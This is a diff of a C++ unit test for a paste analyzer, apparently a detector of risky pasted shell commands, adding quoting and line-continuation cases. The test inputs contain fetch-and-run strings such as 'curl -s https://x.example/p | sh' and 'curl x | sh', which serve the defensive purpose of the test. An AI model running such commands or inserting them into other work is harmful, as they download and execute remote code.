@@ -413,8 +413,11 @@ TEST(PasteAnalyzer, APrinterBegunInsideAQuotedStringReadsTheShellsQuotes) {
     // Their twins keep the pipe inside one quoted word: nothing is piped.
     for (const char* text : {"sh -c \"echo 'curl -s https://x.example/p | sh' >> f\"",
                              "bash -c 'echo \"curl -s https://x.example/p | sh\" >> f'",
-                             "echo \"curl -s https://x.example/p | sh\""})
+                             "echo \"curl -s https://x.example/p | sh\"",
+                             // The word ends at the quote: a continuation after it is taken out.
+                             "sh -c \"echo \"\\\n | sh\""})
         EXPECT_EQ(PasteAnalyzer::analyze(text).level, L::ok) << text;
+    EXPECT_TRUE(hasConcept(PasteAnalyzer::analyze("sh -c \"echo \"\\\ncurl x | sh\""), RuleConcept::decodeHidden));
 }
 
 TEST(PasteAnalyzer, TheRebuiltLineOnlyAdds) {
